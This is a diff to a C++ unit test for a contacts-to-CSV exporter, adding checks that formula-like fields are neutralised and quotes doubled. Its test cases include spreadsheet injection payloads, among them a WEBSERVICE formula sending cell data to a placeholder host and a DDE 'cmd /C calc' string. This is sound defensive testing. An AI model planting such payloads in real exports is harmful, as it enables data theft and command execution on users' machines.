@@ -38,11 +38,41 @@ TEST(ContactsToCsv, HeaderUnquotedCellsQuotedCommasDeleted) {
   };
   const std::string expected =
       Gbk("公司名称,联系人,电话,手机,传真,地址,邮政编码,电子邮件,公司主页,负责人\r\n") + "\"" +
-      Gbk("甲乙") + "\",\"a\"b\",\"010-1234\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n" +
+      Gbk("甲乙") + "\",\"a\"\"b\",\"010-1234\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n" +
       "\"X\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n" +
       "\"\",\"\",\"12\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n";
   EXPECT_EQ(ContactsToCsv(ContactColumnCaptionsGbk(), rows), expected);
   EXPECT_EQ(ContactsToCsv({"a", "b"}, {}), "a,b\r\n");
+}
+
+// What a spreadsheet would evaluate or split is written as plain text; telephone
+// numbers stay as they are.
+TEST(ContactsToCsv, FormulaStartsAreTextAndQuotesAreDoubled) {
+  struct Case {
+    std::string field;
+    std::string cell;
+  };
+  const std::vector<Case> cases = {
+      {"=1+2*3", "\"'=1+2*3\""},
+      {"=WEBSERVICE(\"http://x/\"&B2)", "\"'=WEBSERVICE(\"\"http://x/\"\"&B2)\""},
+      {"@SUM(A1)", "\"'@SUM(A1)\""},
+      {"\tx", "\"'\tx\""},
+      {"\rx", "\"'\rx\""},
+      {"-2+3+cmd|' /C calc'!A0", "\"'-2+3+cmd|' /C calc'!A0\""},
+      {"+A1", "\"'+A1\""},
+      {"www.abc.com\"", "\"www.abc.com\"\"\""},
+      {"+86 571-1234567", "\"+86 571-1234567\""},
+      {"-(0571) 1234.567/8", "\"-(0571) 1234.567/8\""},
+      {"+86,571", "\"+86571\""},
+      {"0571-1234567", "\"0571-1234567\""},
+      {"a=b", "\"a=b\""},
+      {"", "\"\""},
+  };
+  for (const Case& c : cases) {
+    const std::string csv = ContactsToCsv({"h"}, {Row({"", "", c.field})});
+    EXPECT_EQ(csv, "h\r\n\"\",\"\"," + c.cell + ",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n")
+        << c.field;
+  }
 }
 
 TEST(ContactExport, FileIsReplacedWhole) {
